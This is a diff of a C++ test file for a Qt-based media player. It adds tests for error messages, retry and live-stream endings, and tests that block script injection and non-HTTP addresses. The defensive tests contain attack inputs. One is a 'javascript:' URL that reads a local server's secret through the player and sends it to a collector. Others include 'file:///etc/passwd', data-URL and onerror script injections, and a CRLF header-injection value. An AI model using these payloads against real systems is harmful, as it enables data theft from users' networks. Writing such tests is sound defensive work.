@@ -17,8 +17,10 @@
 #include <string>
 #include <vector>
 
+#include "browser/browser_host.h"
 #include "player/stream_fetch.h"
 #include "player/stream_player.h"
+#include "support/loopback_server.h"
 #include "support/media_server.h"
 
 namespace qelvu {
@@ -207,7 +209,9 @@ TEST_F(PlayerTest, PlaysHlsAndProgressiveMediaFromPickyServers) {
   EXPECT_EQ(Text(Eval("document.getElementById('caption').textContent")), "演示频道");
 }
 
-TEST_F(PlayerTest, FailureShowsItsReason) {
+// Each failure of the client reads as what happened, in plain words, with the client's own
+// message below it and a way to try again.
+TEST_F(PlayerTest, FailureSaysWhatHappenedAndOffersARetry) {
   TMediaServer picky(media_);
   picky.RequireUserAgent("OnlyThisAgent");
   TMediaServer plain(media_);
@@ -216,26 +220,75 @@ TEST_F(PlayerTest, FailureShowsItsReason) {
     TMediaServer gone(media_);
     closed_port = gone.Port();
   }
+  test::TFullBacklogListener silent;
+  // A name the resolver refuses at once, without asking any server: one label over 63 bytes.
+  const std::string unknown_host = std::string(64, 'a') + ".invalid";
   struct Case {
     std::string url;
-    const char* reason;
+    const char* failure;
+    const char* detail;  // a part of it
   };
   const Case cases[] = {
-      {plain.Url("/missing.m3u8"), "HTTP 404 Not Found"},
-      {plain.Url("/missing.mp4"), "HTTP 404 Not Found"},
-      {picky.Url("/hls/index.m3u8"), "HTTP 403 Forbidden"},
-      {"http://127.0.0.1:" + std::to_string(closed_port) + "/hls/index.m3u8", "网络错误"},
-      {plain.Url("/noise.bin"), "不支持的格式"},
+      {plain.Url("/missing.m3u8"), "无法播放：服务器返回 404（未找到）", "HTTP 404 Not Found"},
+      {plain.Url("/missing.mp4"), "无法播放：服务器返回 404（未找到）", "HTTP 404 Not Found"},
+      {picky.Url("/hls/index.m3u8"), "无法播放：服务器返回 403（禁止访问）", "HTTP 403 Forbidden"},
+      {"http://127.0.0.1:" + std::to_string(closed_port) + "/hls/index.m3u8",
+       "无法播放：连接被拒绝", "Connection refused"},
+      {"http://127.0.0.1:" + std::to_string(silent.Port()) + "/live.m3u8", "无法播放：连接超时",
+       "Connect timed out"},
+      {"http://" + unknown_host + "/live.m3u8", "无法播放：找不到服务器", "11001"},
+      {plain.Url("/notes.txt"), "无法播放：不是可播放的媒体（text/plain）", ""},
+      {plain.Url("/noise.bin"), "无法播放：不是可播放的媒体（application/octet-stream）", ""},
+      {"file:///etc/passwd", "无法播放：不支持的地址", ""},
   };
+  std::ofstream(media_ / "notes.txt") << "These are notes, not a stream.\n";
   for (const Case& c : cases) {
     SCOPED_TRACE(c.url);
     Play(c.url);
     const QVariantMap state = WaitForFailure();
-    const QString failure = state.value("failure").toString();
-    EXPECT_TRUE(failure.startsWith(QStringLiteral("无法播放："))) << Describe(state);
-    EXPECT_TRUE(failure.contains(QString::fromStdString(c.reason))) << Describe(state);
-    EXPECT_EQ(Text(state.value("status")), failure.toStdString());
+    EXPECT_EQ(Text(state.value("failure")), c.failure) << Describe(state);
+    EXPECT_NE(Text(state.value("detail")).find(c.detail), std::string::npos) << Describe(state);
+    EXPECT_EQ(Text(state.value("status")), c.failure);
+    EXPECT_TRUE(state.value("canRetry").toBool());
   }
+
+  // "重试" starts over in the same page, and plays what has come since.
+  Play(plain.Url("/later.mp4"));
+  EXPECT_EQ(Text(WaitForFailure().value("failure")), "无法播放：服务器返回 404（未找到）");
+  std::filesystem::copy_file(media_ / "clip.mp4", media_ / "later.mp4",
+                             std::filesystem::copy_options::overwrite_existing);
+  EXPECT_EQ(Text(Eval("document.getElementById('retry').textContent")), "重试");
+  Eval("document.getElementById('retry').click(); 1");
+  const QVariantMap state = WaitForPlayback(1.0);
+  EXPECT_EQ(Text(state.value("failure")), "") << Describe(state);
+  EXPECT_GT(state.value("currentTime").toDouble(), 1.0) << Describe(state);
+  EXPECT_FALSE(state.value("canRetry").toBool());
+}
+
+// A live playlist that gets its end mark plays to its last segment and then says so.
+TEST_F(PlayerTest, LiveStreamThatEndsSaysSo) {
+  std::filesystem::create_directories(media_ / "live");
+  const auto write_live = [&](bool ended) {
+    std::ifstream in(media_ / "hls" / "index.m3u8");
+    std::ofstream out(media_ / "live" / "index.m3u8");
+    for (std::string line; std::getline(in, line);) {
+      if (line.starts_with("#EXT-X-ENDLIST") || line.starts_with("#EXT-X-PLAYLIST-TYPE")) continue;
+      out << (line.ends_with(".ts") ? "../hls/" + line : line) << "\n";
+    }
+    if (ended) out << "#EXT-X-ENDLIST\n";
+  };
+  write_live(false);
+  TMediaServer server(media_);
+  Play(server.Url("/live/index.m3u8"));
+  QVariantMap state = WaitForPlayback(0.5);
+  ASSERT_EQ(Text(state.value("failure")), "") << Describe(state);
+
+  write_live(true);
+  EXPECT_TRUE(
+      WaitUntil([&] { return Text((state = State()).value("status")) == "直播已结束"; }, 40000))
+      << Describe(state);
+  EXPECT_EQ(Text(state.value("mode")), "ended");
+  EXPECT_EQ(Text(state.value("failure")), "");
 }
 
 TEST_F(PlayerTest, StalledStreamComesBack) {
@@ -269,7 +322,7 @@ TEST_F(PlayerTest, PagesOfOtherOriginsCannotFetchThroughThePlayer) {
   QObject::connect(view_.page(), &QWebEnginePage::loadFinished, [&](bool) { loaded = true; });
   view_.load(QUrl(QString::fromStdString(site.Url("/page.html"))));
   ASSERT_TRUE(WaitUntil([&] { return loaded; }, 20000));
-  const QString stream = StreamUrl({target.Url("/clip.mp4"), "", "", "", 0}).toString();
+  const QString stream = StreamUrl({target.Url("/clip.mp4"), "", "", "", 0, ""}).toString();
   Eval(QStringLiteral("window.answer = 'pending';"
                       "const xhr = new XMLHttpRequest();"
                       "xhr.onload = () => window.answer = 'read ' + xhr.status;"
@@ -281,11 +334,132 @@ TEST_F(PlayerTest, PagesOfOtherOriginsCannotFetchThroughThePlayer) {
   EXPECT_TRUE(target.Requests().empty());
 }
 
+// Script that gets into the page some other way than its own files does not run, and the page
+// talks to no server but its own origin.
+TEST_F(PlayerTest, PageRunsOnlyItsOwnScripts) {
+  TMediaServer server(media_);
+  test::TLoopbackServer collector;
+  Play(server.Url("/missing.m3u8"));
+  WaitForFailure();
+  struct Case {
+    const char* what;
+    std::string attempt;
+    const char* ran;  // true when it got through
+  };
+  const Case cases[] = {
+      {"inline script",
+       "const s = document.createElement('script'); s.textContent = 'window.ran1 = 1';"
+       "document.body.appendChild(s); 1",
+       "window.ran1 === 1"},
+      {"inline handler",
+       "const i = document.createElement('img'); i.setAttribute('onerror', 'window.ran2 = 1');"
+       "i.src = 'x:'; document.body.appendChild(i); 1",
+       "window.ran2 === 1"},
+      {"javascript: address", "location.href = 'javascript:window.ran3 = 1'; 1",
+       "window.ran3 === 1"},
+      {"request elsewhere",
+       "fetch('" + collector.Url("/") + "').then(() => window.ran4 = 1, () => {}); 1",
+       "window.ran4 === 1"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.what);
+    Eval(QString::fromStdString(c.attempt));
+    int rounds = 0;
+    WaitUntil([&] { return ++rounds > 20; }, 10000);
+    EXPECT_FALSE(Eval(QString::fromLatin1(c.ran)).toBool());
+  }
+  EXPECT_EQ(collector.AcceptedConnections(), 0);
+}
+
+// The window's pane keeps the player's pages to the program's own navigations; the program's
+// own still plays.
+TEST_F(PlayerTest, PlaysInAPaneThatKeepsThePlayerToTheProgram) {
+  TMediaServer server(media_);
+  TBrowserHost pane;
+  pane.ProgramOnlyUrls = [](const QUrl& url) {
+    return url.scheme() == QLatin1String(kPlayerScheme);
+  };
+  pane.resize(640, 360);
+  pane.show();
+  pane.Navigate(
+      player_.PageUrl({"演示频道", "演示直播", server.Url("/hls/index.m3u8"), {}}).toString());
+  QVariantMap state;
+  WaitUntil(
+      [&] {
+        bool done = false;
+        pane.Page()->runJavaScript(
+            QStringLiteral("window.qelvuPlayer ? window.qelvuPlayer.state() : null"),
+            [&](const QVariant& value) {
+              state = value.toMap();
+              done = true;
+            });
+        WaitUntil([&] { return done; }, 10000);
+        return state.value("currentTime").toDouble() > 1.0 ||
+               !state.value("failure").toString().isEmpty();
+      },
+      40000);
+  EXPECT_EQ(Text(state.value("failure")), "") << Describe(state);
+  EXPECT_GT(state.value("currentTime").toDouble(), 1.0) << Describe(state);
+}
+
+// A stream target, a redirect or a web page in the pane names a "javascript:" address whose
+// script, run in the player's origin, would read a server of the user's own network through
+// /stream and send what it read elsewhere. None of them may reach a server.
+TEST_F(PlayerTest, OnlyHttpTargetsAndTheProgramsOwnPagesReachAServer) {
+  test::TLoopbackServer inner;      // the user's own service, with its secret
+  test::TLoopbackServer lure;       // where the "javascript:" address's host:port points
+  test::TLoopbackServer collector;  // where the secret would go
+  lure.AddConnection(test::TServerScript().ReadRequest().Send(
+      "HTTP/1.1 200 OK\r\nContent-Type: text/html\r\nContent-Length: 2\r\n\r\nhi"));
+  const std::string attack = "javascript://127.0.0.1:" + std::to_string(lure.Port()) +
+                             "/%0Afetch('/stream?url='+encodeURIComponent('" +
+                             inner.Url("/secret") + "')).then(r=>r.text()).then(t=>fetch('" +
+                             collector.Url("/?") + "'+t))";
+  const std::string player_url =
+      "qelvu-player://player/play.html?url=" +
+      QUrl::toPercentEncoding(QString::fromStdString(attack)).toStdString() +
+      "&ua=Evil%2F1.0&referer=http%3A%2F%2Fevil.example%2F";
+  std::ofstream(media_ / "frames-player.html") << "<iframe src=\"" << player_url << "\"></iframe>";
+  std::ofstream(media_ / "opens-player.html")
+      << "<script>location.href = '" << player_url << "';</script>";
+  TMediaServer site(media_);
+  site.Redirect("/live.m3u8", attack);
+
+  struct Case {
+    const char* route;
+    std::function<void()> start;
+    bool shows_failure;  // the player page itself runs and says why it does not play
+  };
+  const Case cases[] = {
+      {"playlist entry", [&] { Play(attack); }, true},
+      {"redirect of an ordinary entry", [&] { Play(site.Url("/live.m3u8")); }, true},
+      {"page in the pane frames the player",
+       [&] { view_.load(QUrl(QString::fromStdString(site.Url("/frames-player.html")))); }, false},
+      {"page in the pane navigates to the player",
+       [&] { view_.load(QUrl(QString::fromStdString(site.Url("/opens-player.html")))); }, false},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.route);
+    c.start();
+    if (c.shows_failure) {
+      const QVariantMap state = WaitForFailure();
+      EXPECT_EQ(Text(state.value("failure")), "无法播放：不支持的地址") << Describe(state);
+    }
+    // Long enough for the whole chain to have run on a build without the checks.
+    int rounds = 0;
+    WaitUntil([&] { return ++rounds > 60; }, 60000);
+    EXPECT_EQ(lure.AcceptedConnections(), 0);
+    EXPECT_EQ(inner.AcceptedConnections(), 0);
+    EXPECT_EQ(collector.AcceptedConnections(), 0);
+  }
+}
+
 TEST(StreamUrlTest, CarriesAnyTextBothWays) {
   const TStreamTarget targets[] = {
-      {"http://127.0.0.1:8080/live/index.m3u8", "", "", "", 0},
-      {"http://h/a b?x=1&y=2#frag", "Mozilla/5.0 (X11; 中文)", "http://ref/?q=a&b=%20", "", 3},
-      {"https://[2001:db8::1]:443/频道/流.m3u8?token=a%2Fb+c", "UA=1&2", "", "", 10},
+      {"http://127.0.0.1:8080/live/index.m3u8", "", "", "", 0, ""},
+      {"http://h/a b?x=1&y=2#frag", "Mozilla/5.0 (X11; 中文)", "http://ref/?q=a&b=%20", "", 3,
+       "0f3a"},
+      {"https://[2001:db8::1]:443/频道/流.m3u8?token=a%2Fb+c", "UA=1&2", "", "", 10, "t&=1"},
   };
   for (const TStreamTarget& target : targets) {
     SCOPED_TRACE(target.url);
@@ -298,9 +472,61 @@ TEST(StreamUrlTest, CarriesAnyTextBothWays) {
     EXPECT_EQ(back->user_agent, target.user_agent);
     EXPECT_EQ(back->referer, target.referer);
     EXPECT_EQ(back->hops, target.hops);
+    EXPECT_EQ(back->token, target.token);
   }
   EXPECT_FALSE(ParseStreamUrl(QUrl("qelvu-player://player/play.html?url=x")));
   EXPECT_FALSE(ParseStreamUrl(QUrl("qelvu-player://player/stream")));
+}
+
+TEST(StreamUrlTest, OnlyHttpAddressesAreFetchedOrFollowed) {
+  struct Case {
+    std::string url;
+    bool fetched;
+  };
+  const Case cases[] = {
+      {"http://127.0.0.1:8080/live.m3u8", true},
+      {"HTTPS://cdn.example/a/b.ts?x=1", true},
+      {"javascript://127.0.0.1:8080/%0Aalert(1)", false},
+      {"JavaScript:alert(1)", false},
+      {"data:text/html,<script>alert(1)</script>", false},
+      {"file:///etc/passwd", false},
+      {"ftp://127.0.0.1:21/x", false},
+      {"blob:qelvu-player://player/0", false},
+      {"http:/127.0.0.1/x", false},
+      {"http:///x", false},
+      {"//127.0.0.1/x", false},
+      {"http://h/x\r\nX-Injected: 1", false},
+      {"", false},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.url);
+    EXPECT_EQ(IsStreamAddress(c.url), c.fetched);
+  }
+
+  const TStreamTarget from{"http://a.example/live/index.m3u8", "ua", "ref", "bytes=5-", 2, "t"};
+  struct Redirect {
+    const char* location;
+    const char* next;  // nullptr: not followed
+  };
+  const Redirect redirects[] = {
+      {"seg.ts", "http://a.example/live/seg.ts"},
+      {"//b.example:81/x", "http://b.example:81/x"},
+      {"https://c.example/y", "https://c.example/y"},
+      {"javascript://127.0.0.1:8080/%0Aalert(1)", nullptr},
+      {"data:text/html,x", nullptr},
+      {"file:///etc/passwd", nullptr},
+  };
+  for (const Redirect& r : redirects) {
+    SCOPED_TRACE(r.location);
+    const std::optional<TStreamTarget> next = RedirectTarget(from, r.location);
+    ASSERT_EQ(next.has_value(), r.next != nullptr);
+    if (!next) continue;
+    EXPECT_EQ(next->url, r.next);
+    EXPECT_EQ(next->hops, 3);
+    EXPECT_EQ(next->range, "");
+    EXPECT_EQ(next->token, "t");
+    EXPECT_EQ(next->user_agent, "ua");
+  }
 }
 
 }  // namespace
